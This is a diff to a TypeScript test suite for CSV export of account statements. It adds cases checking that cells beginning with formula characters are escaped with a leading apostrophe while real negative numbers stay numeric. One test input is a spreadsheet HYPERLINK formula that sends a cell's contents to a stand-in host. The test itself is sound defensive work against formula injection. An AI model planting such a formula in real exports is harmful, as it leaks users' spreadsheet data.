@@ -45,6 +45,27 @@ describe('the statement as CSV', () => {
     expect(text.split('\r\n')[1]).toBe(`${field},1.00,0,0,0`);
   });
 
+  it.each([
+    {
+      name: 'a hyperlink formula',
+      fecha: '=HYPERLINK("http://x/?d="&B2,"ver")',
+      field: '"\'=HYPERLINK(""http://x/?d=""&B2,""ver"")"',
+    },
+    { name: 'a leading plus', fecha: '+1+1', field: '"\'+1+1"' },
+    { name: 'a leading minus', fecha: '-2+3', field: '"\'-2+3"' },
+    { name: 'a leading at', fecha: '@SUM(1,2)', field: '"\'@SUM(1,2)"' },
+    { name: 'a leading tab', fecha: '\t=1+1', field: '"\'\t=1+1"' },
+    { name: 'a leading carriage return', fecha: '\r=1+1', field: '"\'\r=1+1"' },
+    { name: 'a negative number', fecha: '-15', field: '-15' },
+  ])('a date with $name is written as $field', ({ fecha, field }) => {
+    const [row] = [{ fecha, monto: -50, obtenidos: -5, saldo_anterior: 0, saldo_actual: 0 }].map(
+      toCuentaRow,
+    );
+    const text = new TextDecoder().decode(cuentaCsvBytes([row!]));
+    // The negative amount and points stay numbers.
+    expect(text.split('\r\n').slice(1, -1).join('\r\n')).toBe(`${field},-50.00,0,-5,0`);
+  });
+
   it('figures that are not numbers read 0, never NaN or thousands separators', () => {
     const [row] = [
       { fecha: 'x', monto: 'n/d', obtenidos: null, saldo_anterior: 1234567, saldo_actual: 'abc' },
